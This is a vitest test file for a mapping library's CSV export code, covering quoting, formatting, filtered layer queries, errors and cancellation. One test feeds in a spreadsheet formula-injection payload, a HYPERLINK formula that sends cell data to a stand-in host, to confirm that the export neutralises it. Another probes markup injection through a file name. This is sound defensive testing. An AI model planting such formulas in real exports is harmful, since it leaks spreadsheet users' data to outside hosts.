import readRows from 'corvane/layers/csv/readRows'
import { parse } from 'papaparse'
import { beforeEach, expect, inject, test, vi } from 'vitest'
import CSVUtils, { type ExportedLayer } from './CSVUtils'
import catchDownloads from './export/downloads.fixture'
import freshPage from './testPage'

const restUrl = `${inject('services')}/server/rest/services`
const files = catchDownloads()

beforeEach(() => {
  freshPage()
  files.length = 0
})

const textOf = async (index = 0) => (await files[index]!.text).replace(/^\uFEFF/, '')

test('exported records can be read back unchanged', async () => {
  const name = 'Say "hi", then\nleave'
  const records = [
    { a: 0, b: null, 'x, y': 'Rhine, Main', d: name, e: true },
    { a: 1.5, b: false, 'x, y': '', d: 'a\r\nb' },
  ]
  await CSVUtils.exportCSV('results', records, ['a', 'b', 'x, y', 'd', 'e'])
  expect(files[0]!.name).toBe('results.csv')
  expect(await files[0]!.text).toMatch(
    /^\uFEFFa,b,"x, y",d,e\r\n0,,"Rhine, Main","Say ""hi"", then\nleave",true\r\n/,
  )
  const text = await textOf()
  expect(text).toMatch(/\r\n$/)
  expect(parse(text, { skipEmptyLines: true, newline: '\r\n' }).data).toEqual([
    ['a', 'b', 'x, y', 'd', 'e'],
    ['0', '', 'Rhine, Main', name, 'true'],
    ['1.5', '', '', 'a\r\nb', ''],
  ])
})

test('text never becomes a formula in a spreadsheet, and can be read back unchanged', async () => {
  const texts = ['=HYPERLINK("http://other.example/?"&A2,"Open the photo")', "'=1", '+49 40 123', '-12 °C']
  await CSVUtils.exportCSV(
    'requests',
    texts.map((text) => ({ text, '=1': -1 })),
    ['text', '=1'],
  )
  const text = await textOf()
  expect(text).toMatch(/^text,"'=1"\r\n"'=HYPERLINK.*\+49 40 123,-1\r\n-12 °C,-1\r\n$/s)
  expect(readRows(text, ',')).toEqual([['text', '=1'], ...texts.map((text) => [text, '-1'])])
})

const types: ExportedLayer['types'] = [
  { id: 1, name: 'Road', domains: { state: { codedValues: [{ code: 7, name: 'Closed & dug up' }] } } },
  { id: 2, name: 'Park', domains: { size: { codedValues: [{ code: 's', name: 'Pocket' }] } } },
]
const layer: ExportedLayer = {
  objectIdField: 'id',
  typeIdField: 'kind',
  types,
  fields: [
    { name: 'id' },
    { name: 'kind', alias: 'Kind' },
    { name: 'state', alias: 'State' },
    { name: 'old', alias: 'State' },
    { name: 'since', alias: 'Since', type: 'corvaneFieldTypeDate' },
    { name: 'size', alias: '', domain: { type: 'codedValue', codedValues: [{ code: 's', name: 'Small' }] } },
  ],
  graphics: [
    { attributes: { id: 1, kind: 1, state: 7, old: 3, since: 0, size: 's' } },
    { attributes: { id: 2, kind: 2, state: 7, old: null, since: null, size: 'x' } },
    { attributes: { id: 3, kind: 2, size: 's' } },
  ],
}

test.each([
  [{}, '1,Road,Closed & dug up,3,0,s', '2,Park,7,,,x', '3,Park,,,,Pocket'],
  [
    {
      formatDate: true,
      formatCodedValue: true,
      popupInfo: { fieldInfos: [{ fieldName: 'since', format: { dateFormat: 'year' } }] },
    },
    '1,Road,Closed & dug up,3,1969,Small',
    '2,Park,7,,,x',
    '3,Park,,,,Pocket',
  ],
  [
    {
      formatDate: true,
      popupInfo: { fieldInfos: [{ fieldName: 'since', format: { dateFormat: 'shortDate' } }] },
    },
    '1,Road,Closed & dug up,3,12/31/1969,s',
    '2,Park,7,,,x',
    '3,Park,,,,Pocket',
  ],
])('formats codes and dates according to the options %j', async (options, ...lines) => {
  await CSVUtils.exportCSVFromFeatureLayer('layer', layer, { fromClient: true, datas: [], ...options })
  // Two columns with the same title keep their own values.
  expect((await textOf()).trim().split('\r\n')).toEqual(['id,Kind,State,State,Since,size', ...lines])
})

const cities: ExportedLayer = {
  url: `${restUrl}/World/MapServer/0`,
  fields: [{ name: 'OBJECTID' }, { name: 'NAME' }],
  getDefinitionExpression: () => 'POPULATION > 20000',
}

test('exports all records of a layer, or only those that match a filter', async () => {
  const response = await fetch(`${cities.url}/query?f=json&returnCountOnly=true&where=POPULATION>20000`)
  const { count } = await response.json()
  expect(count).toBeGreaterThan(10_000)
  await CSVUtils.exportCSVFromFeatureLayer('cities', cities)
  const lines = (await textOf()).trim().split('\r\n').slice(1)
  expect(lines).toHaveLength(count)
  expect(new Set(lines.map((line) => line.split(',')[0])).size).toBe(count)

  await CSVUtils.exportCSVFromFeatureLayer('one', cities, { filterExpression: "NAME = 'Reykjavík'" })
  expect(await textOf(1)).toMatch(/^OBJECTID,NAME\r\n\d+,Reykjavík\r\n$/)
})

test('a failed export creates no file and shows an error', async () => {
  vi.spyOn(console, 'error').mockImplementation(() => undefined)
  const failing = CSVUtils.exportCSVFromFeatureLayer('<b>x</b>', {
    ...cities,
    url: `${restUrl}/World/MapServer/99`,
  })
  await expect(failing).rejects.toThrow('no layer 99')
  expect(files).toHaveLength(0)
  expect(document.querySelector('.kesto-message')!.textContent).toContain(
    '<b>x</b>.csv could not be exported',
  )
})

test('a long export shows its progress, and the user can cancel it', async () => {
  const url = cities.url!.replace('/server/', '/switch/late:500/server/')
  const exporting = CSVUtils.exportCSVFromFeatureLayer('cities', { ...cities, url })
  const progress = await vi.waitUntil(() => document.querySelector<HTMLElement>('.kesto-export-progress'))
  await vi.waitUntil(() =>
    /^[\d,]+ of \d\d,\d{3} records$/.test(progress.querySelector('.count')!.textContent),
  )
  progress.querySelector('button')!.click()
  await expect(exporting).rejects.toMatchObject({ name: 'AbortError' })
  expect(progress.isConnected).toBe(false)
  expect(document.querySelector('.kesto-message')).toBeNull()
  expect(files).toHaveLength(0)
})
